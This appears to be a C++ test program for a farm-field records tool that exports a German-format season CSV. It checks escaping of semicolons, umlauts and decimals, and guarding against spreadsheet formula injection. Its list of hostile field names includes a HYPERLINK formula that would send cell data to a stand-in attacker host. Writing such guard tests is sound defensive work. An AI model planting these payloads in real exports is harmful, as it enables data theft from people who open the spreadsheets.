// Writes a small season's file to standard output, for a spreadsheet to
// read back: a name with a ';' and an umlaut, DM shares and a fresh-mass
// yield with decimals, and names from another device that a spreadsheet
// would run as a formula, or read a sign as one, were they not guarded.
#include "fields/field_view.h"

#include <iostream>

int main()
{
    using namespace talvenor;
    std::uint64_t next = 1;
    Records r([&next] { return next++ * 0x9e3779b97f4a7c15u; });
    const std::string nord = r.addField({.name = "Nord"});
    const std::string sued = r.addField({.name = "Süd; am Bach"});
    r.saveSample({.fieldId = nord,
                  .date = {2026, 9, 1},
                  .panel = Panel::Erntetermin,
                  .snapshot = "-",
                  .figures = {.dryMatter = 28.5}});
    r.saveSample({.fieldId = sued,
                  .date = {2026, 9, 2},
                  .panel = Panel::Frischmasse,
                  .snapshot = "-",
                  .figures = {.freshYield = 597.3, .plants = 14}});
    std::vector<std::string> ids{nord, sued};
    // One sample each, on the 3rd to the 11th, 30,5 % DM: the row of each name
    // is known, and its number cell must stay a number beside it.
    const char* hostile[] = {"=1+1",
                             "=HYPERLINK(\"http://evil.example/?x=\"&A1;\"klick\")",
                             "+1",
                             "-1",
                             "@SUM(1)",
                             "\tTab",
                             "\rWagenrücklauf",
                             " =1+1",
                             "  +1"};
    unsigned day = 3;
    // Inserted as an older store or another program could hand them over:
    // a name with a tab or a carriage return can no longer be typed.
    for (const char* name : hostile) {
        const std::string id = uuidV4([&next] { return next++ * 0x9e3779b97f4a7c15u; });
        r.insertField({.id = id, .name = name});
        r.saveSample({.fieldId = id,
                      .date = {2026, 9, day++},
                      .panel = Panel::Erntetermin,
                      .snapshot = "-",
                      .figures = {.dryMatter = 30.5}});
        ids.push_back(id);
    }
    std::cout << seasonCsv(r, ids, RegionalSettings::german());
}
